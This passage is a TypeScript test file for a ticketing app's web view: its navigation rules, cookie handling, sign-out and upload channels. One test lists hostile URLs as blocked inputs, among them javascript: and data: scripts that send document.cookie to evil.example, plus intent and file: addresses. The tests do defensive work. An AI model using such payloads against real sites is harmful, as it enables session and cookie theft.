import { writeFileSync } from 'node:fs';
import path from 'node:path';
import { pathToFileURL } from 'node:url';

import { startTestApp, type TestApp } from '@test/harness';
import { SIGN_IN_OR_OUT_LINKS } from '@test/link_fixtures';
import { installRecordingNavigator, type RecordingNavigator } from '@test/recording_navigator';
import { ScriptedWebView } from '@test/scripted_web_view';
import { startDevServer, type DevServer } from '@test/service';
import { SYNC_NOW } from '@test/sync_fixtures';
import { ticketObject } from '@test/ticket_fixtures';

import { configureSettings } from '@/config/settings';
import { AppLifecycle } from '@/librarys/app_lifecycle';
import { TrackingLocation } from '@/librarys/service/tracking_location';
import {
  ALL_SHARED_PREFERENCE_KEYS,
  preferenceKeyText,
  SHARED_PREFERENCE,
  SHARED_PREFERENCE_KEYS as K,
} from '@/manager/config/shared_preferences_key';
import { DataManager } from '@/manager/database/data_manager';
import { Ticket } from '@/mvc/model/ticket';
import { LoadingOverlayState } from '@/mvc/state/loading_overlay_state';
import { TicketsScreenState } from '@/mvc/view/screens/tickets/tickets_screen_state';
import { PICK_UNDER_WAY_KEY, TWITTER_SIGN_IN_UNDER_WAY_KEY } from '@/platform/shared/adapter_keys';

import { printOrderId } from './address_rules';
import { scriptString, UPLOAD_INTERRUPTED_TEXT } from './page_upload';
import { takeTwitterLaunchOutcome, TWITTER_UNFINISHED_TEXT, twitterLaunchOutcome } from './social_sign_in';
import { CHANNELS, USER_AGENT, WebScreenState } from './web_screen_state';

const PAY = 'https://api.pay.example';
const APPLE = 'https://appleid.example/auth/authorize';

let server: DevServer;
let app: TestApp;
let base: string;
let navigator: RecordingNavigator;
let state: WebScreenState;
let web: ScriptedWebView;
let overlay: number[];

beforeEach(async () => {
  server = await startDevServer({ port: 0, now: () => SYNC_NOW, seed: { demo: false } });
  base = server.url;
  app = await startTestApp({
    SERVICE_BASE_URL: base,
    PAYMENT_API_ORIGIN: PAY,
    APPLE_AUTHORIZE_URL: APPLE,
    CONNECTIVITY_CHECK_HOST: 'localhost',
  });
  app.platform.clock.set(SYNC_NOW);
  navigator = installRecordingNavigator();
  overlay = [];
  LoadingOverlayState.getInstance().shown.subscribe((n) => overlay.push(n));
});

afterEach(async () => {
  await app.platform.preferences.settled();
  app.close();
  await server.close();
});

/** The web screen set up, with its web view. */
function open(): ScriptedWebView {
  state = new WebScreenState((serviceBaseUrl) => {
    web = new ScriptedWebView(serviceBaseUrl);
    return web;
  });
  state.settingWebView();
  return web;
}

/** Lets work started without waiting run to its end. */
const settle = async () => {
  for (let i = 0; i < 10; i++) await new Promise((r) => setTimeout(r, 10));
  await app.platform.preferences.settled();
};

/** Waits until `check` holds (at most 10 s). */
async function until(check: () => boolean): Promise<void> {
  const end = Date.now() + 10_000;
  while (!check()) {
    if (Date.now() > end) throw new Error('the condition never held');
    await new Promise((r) => setTimeout(r, 5));
  }
}

async function signInCookies(): Promise<{ session: string; orvalle_auth: string }> {
  const cookies = server.state.signIn(server.state.accounts[0].email);
  return { session: cookies.session, orvalle_auth: cookies.orvalle_auth ?? '' };
}

const requests = (prefix: string) =>
  server.state
    .inspect()
    .requests.filter((r) => r.url.startsWith(prefix))
    .map((r) => `${r.method} ${r.url}`);

describe('setting up the web view', () => {
  test('the user agent, the channels in order, and the first address', () => {
    open();
    expect(web.userAgent).toBe(USER_AGENT);
    expect(web.channelOrder).toEqual([...CHANNELS]);
    expect(web.handlers).toBeDefined();
    expect(web.loads).toEqual([base]);
  });

  test.each([
    ['a deep link waiting', { link: 'user/tickets' }, 'user/tickets'],
    ['a stored token', { userId: 'u-7', token: 'tk-9' }, 'login/token?id=u-7&token=tk-9'],
    ['neither', {}, ''],
  ] as [string, { link?: string; userId?: string; token?: string }, string][])(
    'with %s: the first address, and what opening it consumes',
    async (_name, stored, expected) => {
      if (stored.link) await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, base + stored.link);
      if (stored.userId) await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, stored.userId);
      if (stored.token) await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, stored.token);
      await SHARED_PREFERENCE.setBool(K.LOGINED, true);
      open();
      expect(web.loads).toEqual([base + expected]);
      if (stored.token) await until(() => SHARED_PREFERENCE.getStringWithKey(K.TOKEN, 'x') === '');
      await settle();
      expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
      if (stored.token) {
        expect([
          SHARED_PREFERENCE.getStringWithKey(K.USER_ID, 'x'),
          SHARED_PREFERENCE.getStringWithKey(K.TOKEN, 'x'),
          SHARED_PREFERENCE.getString('session'),
          SHARED_PREFERENCE.getString('orvalle_auth'),
        ]).toEqual(['', '', 'NotFound', 'NotFound']);
      }
      expect(SHARED_PREFERENCE.getBool(K.LOGINED, true)).toBe(stored.link ? true : false);
    },
  );
});

test('offline, the stored token and session stay, so that the stored tickets can still be shown', async () => {
  await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-7');
  await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 'tk-9');
  await SHARED_PREFERENCE.setString('session', 's-1');
  configureSettings({ CONNECTIVITY_CHECK_HOST: 'offline.invalid' });
  open();
  await settle();
  expect(web.loads).toEqual([`${base}login/token?id=u-7&token=tk-9`]);
  expect([
    SHARED_PREFERENCE.getStringWithKey(K.USER_ID, ''),
    SHARED_PREFERENCE.getStringWithKey(K.TOKEN, ''),
    SHARED_PREFERENCE.getString('session'),
  ]).toEqual(['u-7', 'tk-9', 's-1']);
});

describe('navigation rules', () => {
  test('the payment flow lets everything through until the service is reached again', async () => {
    open();
    app.platform.urlLauncher.openable = () => true;
    await expect(web.navigate(`${PAY}/v1/tokens`)).resolves.toBe('navigate');
    await expect(web.navigate('https://3ds.bank.example/challenge')).resolves.toBe('navigate');
    expect(app.platform.urlLauncher.opened).toEqual([]);
    await expect(web.navigate(`${base}user`)).resolves.toBe('navigate');
    await expect(web.navigate('https://3ds.bank.example/challenge')).resolves.toBe('prevent');
    expect(app.platform.urlLauncher.opened).toEqual(['https://3ds.bank.example/challenge']);
  });

  test.each([
    ['a foreign address some app opens: opened outside', true, 'prevent', ['https://example.com/']],
    ['a foreign address nothing opens: not loaded either', false, 'prevent', []],
  ] as const)('%s', async (_name, openable, decision, opened) => {
    open();
    app.platform.urlLauncher.openable = () => openable;
    await expect(web.navigate('https://example.com/')).resolves.toBe(decision);
    expect(app.platform.urlLauncher.opened).toEqual(opened);
  });

  describe('an address that no app opens', () => {
    /**
     * What the launcher answers on Android 11 and later: the package manager shows the app only the handlers
     * of the schemes its manifest's <queries> names (Expo's template: https; the app's plugin adds its own).
     */
    const QUERIED = [
      'https',
      ...jest.requireActual<{ LINK_SCHEMES: string[] }>('../../../../../plugins/with-link-queries')
        .LINK_SCHEMES,
    ];
    const openedOnAndroid = (url: string) => QUERIED.includes(url.slice(0, url.indexOf(':')));

    test.each([
      ['a data address', 'data:text/html,<script>fetch("https://evil.example/?"+document.cookie)</script>'],
      ['an intent', 'intent://scan/#Intent;scheme=zxing;package=evil.example;S.code=secret-1;end'],
      ['a script', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
      ['a file of the phone', 'file:///data/data/jp.orvalle.app/databases/orvalle.db?secret-1'],
      ['another app’s content', 'content://evil.example.provider/secret-1'],
      ['a blob of another origin', 'blob:https://evil.example/secret-1'],
    ])('%s is not loaded in the web view, and the log shows its scheme only', async (_name, url) => {
      open();
      app.platform.urlLauncher.openable = openedOnAndroid;
      web.loads.length = 0;
      await expect(web.navigate(url)).resolves.toBe('prevent');
      expect(app.platform.urlLauncher.opened).toEqual([]);
      expect(web.loads).toEqual([]);
      const scheme = url.slice(0, url.indexOf(':') + 1);
      expect(app.logs.has(`no app opens ${scheme} address: it is not loaded`)).toBe(true);
      expect(app.logs.lines.join('\n')).not.toMatch(/secret-1|cookie/);
    });

    test('a foreign page no app opens is logged without its query', async () => {
      open();
      app.platform.urlLauncher.openable = () => false;
      await expect(web.navigate('https://evil.example/login?user=secret-1#x')).resolves.toBe('prevent');
      expect(app.logs.has('no app opens https://evil.example/login: it is not loaded')).toBe(true);
      expect(app.logs.lines.join('\n')).not.toContain('secret-1');
    });

    test.each(['about:blank', 'about:srcdoc', 'blob:{origin}/5f0c-41'])(
      '%s, which a page of the service makes for itself, is loaded',
      async (url) => {
        open();
        app.platform.urlLauncher.openable = openedOnAndroid;
        await expect(web.navigate(url.replace('{origin}', new URL(base).origin))).resolves.toBe('navigate');
        expect(app.platform.urlLauncher.opened).toEqual([]);
      },
    );

    test('a phone number on a page of the service opens the dialler', async () => {
      open();
      app.platform.urlLauncher.openable = openedOnAndroid;
      await expect(web.navigate('tel:+81312345678')).resolves.toBe('prevent');
      expect(app.platform.urlLauncher.opened).toEqual(['tel:+81312345678']);
    });
  });

  test('the Apple sign-in page is loaded; the payment origin unset matches nothing', async () => {
    open();
    await expect(web.navigate(`${APPLE}?client_id=x`)).resolves.toBe('navigate');
    expect(app.platform.urlLauncher.opened).toEqual([]);
  });

  test('a "/pdf/" address opens the viewer instead, at once', () => {
    open();
    expect(web.handlers!.onNavigationRequest(`${base}pdf/ORD-1.pdf`)).toBe('prevent');
    expect(navigator.pushed).toEqual([{ routeName: '/PDF_VIEW', argument: `${base}pdf/ORD-1.pdf` }]);
  });

  test('signing out deletes the push token before the sign-out page is requested', async () => {
    const cookies = await signInCookies();
    await SHARED_PREFERENCE.setString('session', cookies.session);
    await SHARED_PREFERENCE.setString('orvalle_auth', cookies.orvalle_auth);
    await SHARED_PREFERENCE.setStringWithKey(K.NOTIFICATION_TOKEN, 'push-1');
    open();
    server.state.clearInspection();
    const answer = web.handlers!.onNavigationRequest(`${base}logout`);
    expect(answer).toBeInstanceOf(Promise);
    expect(requests('/api/')).toEqual([]);
    await expect(answer).resolves.toBe('navigate');
    expect(requests('/api/')).toEqual(['DELETE /api/v1/users/notificationTokens/push-1']);
  });

  test('a sign-in page with a token stored: the token sign-in, then the page asked for, still encoded', async () => {
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-1');
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 't-1');
    open();
    // The first address used the token; it is erased once the connection check has passed.
    await until(() => SHARED_PREFERENCE.getStringWithKey(K.TOKEN, 'x') === '');
    await settle();
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-2');
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 't-2');
    web.loads.length = 0;
    expect(web.handlers!.onNavigationRequest(`${base}login?next=%2Fuser%2Ftickets%3Fkind%3D1`)).toBe(
      'prevent',
    );
    await settle();
    expect(web.loads).toEqual([`${base}login/token?id=u-2&token=t-2`]);
    expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, 'x')).toBe('');
    await state.onPageFinished(`${base}login/token?id=u-2&token=t-2`);
    expect(web.loads[1]).toBe(`${base}user%2Ftickets%3Fkind%3D1`);
    expect(state.nextPath).toBe('');
  });

  test('a sign-in address with "token" in it is loaded unchanged', async () => {
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-1');
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 't-1');
    open();
    await expect(web.navigate(`${base}login/token?id=u&token=t`)).resolves.toBe('navigate');
  });

  test.each([
    ['before any page has loaded: the past tickets page follows', '', ['user/tickets/past']],
    ['after a page: the web view stays', 'user', []],
  ])('a print address shows the ticket natively; %s', async (_name, finished, loaded) => {
    open();
    const shown: string[] = [];
    state.setTicketsScreen({
      showTicketImage: async (id: string) => {
        shown.push(id);
      },
    } as unknown as TicketsScreenState);
    if (finished !== '') await state.onPageFinished(base + finished);
    web.loads.length = 0;
    expect(web.handlers!.onNavigationRequest(`${base}subscribers/ORD-7/print`)).toBe('prevent');
    expect(shown).toEqual(['ORD-7']);
    expect(web.loads).toEqual(loaded.map((p) => base + p));
  });

  test.each([
    ['subscribers/A1/print', 'A1'],
    ['x/subscribers/A1/b/print/more', 'A1/b'],
    ['subscribers/A1/print?x=subscribers/B/print', 'A1'],
    ['subscribers//print', ''],
    ['subscriber/A1/print', undefined],
  ])('the order id of %s', (path, id) => {
    expect(printOrderId(`https://s.example/${path}`)).toBe(id);
  });
});

describe('finished pages', () => {
  test('cookies are copied; the sign-in reaction runs once per reset of the sign-in flag', async () => {
    open();
    const cookies = await signInCookies();
    const reacted = jest.spyOn(state.controller, 'onLoginSuccess');
    web.cookies.set(`${base}user`, [
      { name: 'session', value: cookies.session },
      { name: 'orvalle_auth', value: cookies.orvalle_auth },
    ]);
    await state.onPageFinished(`${base}user`);
    await settle();
    expect(SHARED_PREFERENCE.getString('session')).toBe(cookies.session);
    expect(reacted).toHaveBeenCalled();
    const once = reacted.mock.calls.length;
    expect(once).toBeLessThanOrEqual(2);
    await state.onPageFinished(`${base}user`);
    await settle();
    expect(reacted.mock.calls.length).toBe(once);
    await SHARED_PREFERENCE.setBool(K.LOGINED, false);
    await state.onPageFinished(`${base}user`);
    await settle();
    expect(reacted.mock.calls.length).toBeGreaterThan(once);
    expect(requests('/api/v1/users/makeToken').length).toBeGreaterThan(0);
  });

  describe('a new session on the site without a sign-out page (the earlier one ended)', () => {
    /**
     * Signed in as the first account with its app token, its tickets synchronised and drawn, and tracking on;
     * then a page finishes with the cookies `next` gives.
     */
    async function signedInThenPage(
      next: () => { session: string; orvalle_auth: string },
    ): Promise<{ tickets: TicketsScreenState; reacted: jest.SpyInstance }> {
      // The web view is up first: its first address does not use the token stored below.
      open();
      await settle();
      const first = server.state.accounts[0];
      const cookies = await signInCookies();
      await SHARED_PREFERENCE.setString('session', cookies.session);
      await SHARED_PREFERENCE.setString('orvalle_auth', cookies.orvalle_auth);
      await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, first.userId);
      await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, first.appToken);
      await SHARED_PREFERENCE.setBool(K.LOGINED, true);
      await SHARED_PREFERENCE.setBool(K.IS_GET_TICKET, true);
      await SHARED_PREFERENCE.setBool(K.SENDED_NOTIFICATION_TOKEN, true);
      const data = DataManager.getInstance();
      await data.replaceTickets(async () => {
        await data.saveTicket(Ticket.fromMap(ticketObject({ order_id: 'A' })), 1);
      }, first.userId);
      const tickets = new TicketsScreenState();
      tickets.ticketsVC.tickets = [
        Ticket.section1(SYNC_NOW.getTime()),
        Ticket.fromMap(ticketObject({ order_id: 'A' })),
        Ticket.section2(SYNC_NOW.getTime()),
      ];
      TrackingLocation.getInstance().setIsRuningTracking(true);
      state.setTicketsScreen(tickets);
      const reacted = jest.spyOn(state.controller, 'onLoginSuccess');
      const { session, orvalle_auth } = next();
      web.cookies.set(`${base}user`, [
        { name: 'session', value: session },
        { name: 'orvalle_auth', value: orvalle_auth },
      ]);
      server.state.clearInspection();
      await state.onPageFinished(`${base}user`);
      await settle();
      await settle();
      return { tickets, reacted };
    }

    const drawn = (tickets: TicketsScreenState) => tickets.ticketsVC.tickets.map((t) => t.order_id);
    const listed = async () =>
      (
        await DataManager.getInstance().getTicketList(1, state.controller.offlineManager.signedInAccount())
      ).map((t) => t.order_id);

    test("another account: its token and user id are asked for, and nothing of the first one's is listed", async () => {
      const second = server.state.accounts[1];
      const { tickets, reacted } = await signedInThenPage(() => {
        const c = server.state.signIn(second.email);
        return { session: c.session, orvalle_auth: c.orvalle_auth ?? '' };
      });
      expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe(second.userId);
      expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe(second.appToken);
      expect(reacted).toHaveBeenCalled();
      expect(SHARED_PREFERENCE.getBool(K.LOGINED, false)).toBe(true);
      expect(SHARED_PREFERENCE.getBool(K.IS_GET_TICKET, true)).toBe(false);
      expect(drawn(tickets)).toEqual(['', '']);
      expect(await listed()).toEqual([]);
      expect(TrackingLocation.getInstance().isRuningTracking).toBe(false);
      // The push token is registered again, now for the second account.
      expect(SHARED_PREFERENCE.getBool(K.SENDED_NOTIFICATION_TOKEN, true)).toBe(false);
    });

    test('a refreshed session of the same account: nothing is signed out and the tickets stay', async () => {
      const first = server.state.accounts[0];
      const { tickets, reacted } = await signedInThenPage(() => {
        // The service hands the same account a new session value.
        first.session = `${first.session}-refreshed`;
        const c = server.state.signIn(first.email);
        return { session: c.session, orvalle_auth: c.orvalle_auth ?? '' };
      });
      expect(requests('/api/v1/users/makeToken')).toHaveLength(1);
      expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe(first.userId);
      expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe(first.appToken);
      expect(reacted).not.toHaveBeenCalled();
      expect(SHARED_PREFERENCE.getBool(K.LOGINED, false)).toBe(true);
      expect(SHARED_PREFERENCE.getBool(K.IS_GET_TICKET, false)).toBe(true);
      expect(drawn(tickets)).toEqual(['', 'A', '']);
      expect(await listed()).toEqual(['A']);
      expect(TrackingLocation.getInstance().isRuningTracking).toBe(true);
    });

    test('the same session set again asks nothing', async () => {
      const { tickets } = await signedInThenPage(() => {
        const c = server.state.signIn(server.state.accounts[0].email);
        return { session: c.session, orvalle_auth: c.orvalle_auth ?? '' };
      });
      expect(requests('/api/v1/users/makeToken')).toEqual([]);
      expect(drawn(tickets)).toEqual(['', 'A', '']);
    });

    test("a session the server does not take: the token is forgotten, the kept account's tickets stay listed", async () => {
      const { tickets } = await signedInThenPage(() => ({
        session: 'unknown-session',
        orvalle_auth: 'x'.repeat(120),
      }));
      expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe('');
      expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe('');
      expect(SHARED_PREFERENCE.getBool(K.LOGINED, true)).toBe(false);
      expect(drawn(tickets)).toEqual(['', 'A', '']);
      expect(await listed()).toEqual(['A']);
    });
  });

  test("another site's cookies and cookies named like the app's settings are not copied", async () => {
    open();
    web.cookies.set('https://other.example/', [{ name: 'session', value: 'theirs' }]);
    web.cookies.set(`${base}top`, [{ name: 'SHARED_PREFERENCE_KEYS.USER_ID', value: 'forged' }]);
    await state.onPageFinished('https://other.example/');
    await state.onPageFinished(`${base}top`);
    await settle();
    expect(SHARED_PREFERENCE.getString('session')).not.toBe('theirs');
    expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe('');
  });

  test("a page's cookie named like any key of the app changes none of them; other cookies are stored apart", async () => {
    open();
    await settle();
    const ownKeys = [
      ...ALL_SHARED_PREFERENCE_KEYS.map(preferenceKeyText),
      TWITTER_SIGN_IN_UNDER_WAY_KEY,
      PICK_UNDER_WAY_KEY,
    ];
    for (const key of ownKeys) await SHARED_PREFERENCE.setString(key, `app-${key}`);
    // A cookie that an earlier version stored under its bare name.
    await SHARED_PREFERENCE.setString('lang', 'old');
    web.cookies.set(`${base}top`, [
      ...ownKeys.map((name) => ({ name, value: 'forged' })),
      { name: 'cookie.lang', value: 'forged' },
      { name: 'lang', value: 'ja' },
    ]);
    await state.onPageFinished(`${base}top`);
    await settle();
    const changed = ownKeys.filter((key) => SHARED_PREFERENCE.getString(key) !== `app-${key}`);
    expect(changed).toEqual([]);
    expect(
      ['lang', 'cookie.lang', 'cookie.cookie.lang'].map((key) => SHARED_PREFERENCE.getString(key)),
    ).toEqual(['old', 'ja', 'NotFound']);
  });

  test('the alert override runs on every page, and a page without a script context is no failure', async () => {
    open();
    await state.onPageFinished(`${base}top`);
    expect(web.scripts[0]).toContain('window.alert');
    web.scriptFailure = new Error('no script context');
    await expect(state.onPageFinished(`${base}top`)).resolves.toBeUndefined();
    expect(state.currentUrl).toBe(`${base}top`);
  });

  test('the sign-out page: no session entries, an empty ticket table and tracking off', async () => {
    const cookies = await signInCookies();
    await SHARED_PREFERENCE.setString('session', cookies.session);
    await SHARED_PREFERENCE.setString('orvalle_auth', cookies.orvalle_auth);
    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 't');
    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u');
    await SHARED_PREFERENCE.setBool(K.IS_GET_TICKET, true);
    await DataManager.getInstance().saveTicket(Ticket.fromMap(ticketObject({ order_id: 'A' })), 1);
    TrackingLocation.getInstance().setIsRuningTracking(true);
    open();
    await state.onPageFinished(`${base}logout`);
    await settle();
    expect([SHARED_PREFERENCE.getString('session'), SHARED_PREFERENCE.getString('orvalle_auth')]).toEqual([
      'NotFound',
      'NotFound',
    ]);
    expect(state.controller.offlineManager.isAuthen()).toBe(false);
    expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe('');
    expect(SHARED_PREFERENCE.getBool(K.IS_GET_TICKET, true)).toBe(false);
    expect(await DataManager.getInstance().getTicketList(1)).toEqual([]);
    expect(TrackingLocation.getInstance().isRuningTracking).toBe(false);
  });

  test('a list a load left on the tickets screen shows its two headings only once the sign-out is done', async () => {
    const tickets = new TicketsScreenState();
    tickets.ticketsVC.tickets = [
      Ticket.section1(SYNC_NOW.getTime()),
      Ticket.fromMap(ticketObject({ order_id: 'A' })),
      Ticket.section2(SYNC_NOW.getTime()),
    ];
    const published = tickets.list.getSnapshot();
    open();
    state.setTicketsScreen(tickets);
    await state.onPageFinished(`${base}logout`);
    await settle();
    expect(tickets.ticketsVC.tickets.map((t) => t.order_id)).toEqual(['', '']);
    expect(tickets.list.getSnapshot()).not.toBe(published);
  });

  test.each([
    ['never asked', undefined, [0, 0, 1, 1]],
    ['asked 100 days ago', 100, [0, 0, 0, 0]],
    ['asked 183 days ago', 183, [0, 0, 1, 1]],
    ['asked 182 days ago', 182, [0, 0, 0, 0]],
  ])('the review prompt on purchase pages, %s', async (_name, daysAgo, prompts) => {
    if (daysAgo !== undefined) {
      await SHARED_PREFERENCE.setDateTime(new Date(SYNC_NOW.getTime() - daysAgo * 86_400_000));
    }
    open();
    const seen: number[] = [];
    for (let i = 0; i < 4; i++) {
      await state.onPageFinished(`${base}bought/ORD-${i}`);
      await settle();
      seen.push(app.platform.review.requests);
    }
    expect(seen).toEqual(prompts);
    expect(SHARED_PREFERENCE.getInt()).toBe(5);
  });

  test('a "/top" or "/user" page ends a sign-in overlay, never one another screen put up', async () => {
    open();
    LoadingOverlayState.getInstance().showLoading('another screen');
    state.showLoading();
    await state.onPageFinished(`${base}top`);
    await state.onPageFinished(`${base}user`);
    expect(LoadingOverlayState.getInstance().shown.getSnapshot()).toBe(1);
  });
});

describe('the back action and the foreground', () => {
  test('on the first page the app closes; stepping back onto the token sign-in page closes it as it starts', async () => {
    open();
    web.history = 1;
    await state.goBack();
    expect(app.platform.appExit.exits).toBe(1);
    web.history = 2;
    await state.goBack();
    expect(web.wentBack).toBe(1);
    state.onPageStarted(`${base}login/token?id=u&token=t`);
    expect(app.platform.appExit.exits).toBe(2);
    state.onPageStarted(`${base}login/token?id=u&token=t`);
    expect(app.platform.appExit.exits).toBe(2);
  });

  test.each([
    ['a link to the service', 'user/tickets', ['user/tickets']],
    ['a link of another scheme', 'orvalle://tickets', []],
  ])('returning to the foreground with %s', async (_name, link, loaded) => {
    open();
    const stop = state.attach();
    web.loads.length = 0;
    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, link.includes(':') ? link : base + link);
    AppLifecycle.getInstance().handleAppState('background');
    AppLifecycle.getInstance().handleAppState('active');
    await settle();
    expect(web.loads).toEqual(loaded.map((p) => base + p));
    expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
    expect(app.platform.badge.removals).toBeGreaterThan(0);
    stop();
  });

  test('the progress follows the page', () => {
    open();
    expect(state.progress.getSnapshot()).toBe(0);
    state.onProgress(40);
    expect(state.progress.getSnapshot()).toBe(0.4);
    state.onProgress(100);
    expect(state.progress.getSnapshot()).toBe(1);
  });
});

describe('channels', () => {
  const PNG_BASE64 = Buffer.from('\x89PNG\r\n\x1a\npicture').toString('base64');

  /** Runs the page's answers, in a page at `pageUrl`, with callbacks that record their arguments. */
  function answers(pageUrl = base): unknown[][] {
    const calls: unknown[][] = [];
    const window = { location: new URL(pageUrl) };
    for (const script of web.scripts.filter((s) => !s.includes('window.alert'))) {
      new Function('window', 'appUploadCallback', 'appUploadFailedCallback', script)(
        window,
        (...args: unknown[]) => calls.push(['ok', ...args]),
        (...args: unknown[]) => calls.push(['failed', ...args]),
      );
    }
    return calls;
  }

  test('a picked picture is uploaded and handed back with its address and contents', async () => {
    open();
    const file = path.join(app.dir, 'fish.png');
    writeFileSync(file, Buffer.from(PNG_BASE64, 'base64'));
    const uri = pathToFileURL(file).href;
    app.platform.filePicker.next = { uri, name: 'fish.png', base64: PNG_BASE64 };
    const upload = jest.spyOn(app.platform.http, 'uploadFile');
    await state.uploadFile('f1');
    expect(upload).toHaveBeenCalledWith(`${base}api/v1/images`, { uri }, 'fish.png', expect.any(AbortSignal));
    const calls = answers();
    expect(calls).toHaveLength(1);
    expect(calls[0][0]).toBe('ok');
    expect(calls[0][1]).toBe('f1');
    expect(calls[0][3]).toBe(`data:image/png;base64,${PNG_BASE64}`);
    expect(overlay[overlay.length - 1]).toBe(0);
  });

  test.each([
    ['nothing picked', null],
    ['the picker fails', new Error('picker')],
    ['a picture too large', { uri: 'file:///x', name: 'x.png', base64: 'A'.repeat(14_000_000) }],
  ])('%s: the page hears of the failure and the overlay comes down', async (_name, next) => {
    open();
    app.platform.filePicker.next = next;
    server.state.clearInspection();
    await state.uploadFile('f1');
    expect(answers()).toEqual([['failed', 'f1']]);
    expect(overlay).toEqual([1, 0]);
    expect(requests('/api/v1/images')).toEqual([]);
  });

  test('the picker keeps the page and the id of the upload it shows for', async () => {
    open();
    web.post('ChannelName', '{"id":"f1"}', `${base}user/profile/picture?tab=2`);
    await settle();
    expect(app.platform.filePicker.requests).toEqual([
      JSON.stringify({ id: 'f1', page: `${base}user/profile/picture`, account: '' }),
    ]);
  });

  describe('a picture picked in an earlier run that ended behind the picker', () => {
    const request = () => JSON.stringify({ id: 'f1', page: `${base}user/profile/picture`, account: '' });

    test('the pick keeps the page the web view shows when the message arrives, and the kept account', async () => {
      open();
      await SHARED_PREFERENCE.setStringWithKey(K.TICKET_ACCOUNT, 'u-1');
      app.platform.filePicker.next = null;
      state.onPageStarted(`${base}user/profile/picture?tab=2`);
      // The Android bridge gives a message only its page's origin.
      state.onChannelMessage('ChannelName', JSON.stringify({ id: 'f1' }), new URL(base).origin);
      await until(() => app.platform.filePicker.requests.length > 0);
      expect(JSON.parse(app.platform.filePicker.requests[0]!)).toEqual({
        id: 'f1',
        page: `${base}user/profile/picture`,
        account: 'u-1',
      });
    });

    test.each([
      ['the page asked for by its encoded path', 'user/%70rofile/picture', '', '', true],
      ['another account kept now', 'user/profile/picture', 'u-1', 'u-2', false],
      ['a request of an older version, with no account', 'user/profile/picture', undefined, '', false],
    ] as const)('%s: delivered only to that page and account', async (_n, page, asked, kept, delivered) => {
      open();
      if (kept !== '') await SHARED_PREFERENCE.setStringWithKey(K.TICKET_ACCOUNT, kept);
      app.platform.filePicker.interrupted = {
        request: JSON.stringify({
          id: 'f1',
          page: base + page,
          ...(asked === undefined ? {} : { account: asked }),
        }),
        file: { uri: 'file:///x.png', name: 'x.png', base64: PNG_BASE64 },
      };
      const upload = jest.spyOn(app.platform.http, 'uploadFile').mockResolvedValue({
        status: 201,
        header: () => 'application/json',
        bytes: async () => new TextEncoder().encode('{"url":"u"}'),
      } as never);
      await state.onPageFinished(`${base}user/profile/picture`);
      await settle();
      expect([upload.mock.calls.length > 0, state.alert.getSnapshot()]).toEqual(
        delivered ? [true, undefined] : [false, UPLOAD_INTERRUPTED_TEXT],
      );
    });

    test('is uploaded and handed to its page when that page is the first one shown', async () => {
      open();
      const file = path.join(app.dir, 'fish.png');
      writeFileSync(file, Buffer.from(PNG_BASE64, 'base64'));
      const uri = pathToFileURL(file).href;
      app.platform.filePicker.interrupted = {
        request: request(),
        file: { uri, name: 'fish.png', base64: PNG_BASE64 },
      };
      const upload = jest.spyOn(app.platform.http, 'uploadFile');
      await state.onPageFinished(`${base}user/profile/picture?tab=2`);
      await until(() => answers().length > 0);

      expect(upload).toHaveBeenCalledWith(
        `${base}api/v1/images`,
        { uri },
        'fish.png',
        expect.any(AbortSignal),
      );
      expect(answers().map((call) => call.slice(0, 2))).toEqual([['ok', 'f1']]);
      expect(app.platform.filePicker.picks).toBe(0);
      expect(state.alert.getSnapshot()).toBeUndefined();
    });

    test.each<[string, () => string | undefined, boolean]>([
      ['another page is shown', request, true],
      ['the picture could not be read', request, false],
      ['its request was not kept', () => undefined, true],
    ])('tells the user to pick it again when %s, and uploads nothing', async (_, kept, readable) => {
      open();
      server.state.clearInspection();
      app.platform.filePicker.interrupted = {
        request: kept(),
        file: readable ? { uri: 'file:///x.png', name: 'x.png', base64: PNG_BASE64 } : null,
      };
      const page = readable && kept() !== undefined ? `${base}top` : `${base}user/profile/picture`;
      await state.onPageFinished(page);
      await settle();

      expect(state.alert.getSnapshot()).toBe(UPLOAD_INTERRUPTED_TEXT);
      expect(requests('/api/v1/images')).toEqual([]);
      expect(answers()).toEqual([]);
      // Asked once per screen: the next page says nothing more.
      state.closeAlert();
      await state.onPageFinished(page);
      await settle();
      expect(state.alert.getSnapshot()).toBeUndefined();
    });
  });

  describe('a Twitter sign-in finished from the launch link', () => {
    afterEach(() => takeTwitterLaunchOutcome());

    test('its hand-over loads once the web view is there, under the overlay, once', async () => {
      twitterLaunchOutcome.set({ handOver: `${base}login/twitter/data?id=1` });
      open();
      const stop = state.attach();
      web.loads.length = 0;
      await state.onPageFinished(base);
      await state.onPageFinished(`${base}top`);

      expect(web.loads).toEqual([`${base}login/twitter/data?id=1`]);
      expect(overlay[0]).toBe(1);
      stop();
    });

    test('arriving while the screen shows, its hand-over loads at once; a failure is told to the user', async () => {
      open();
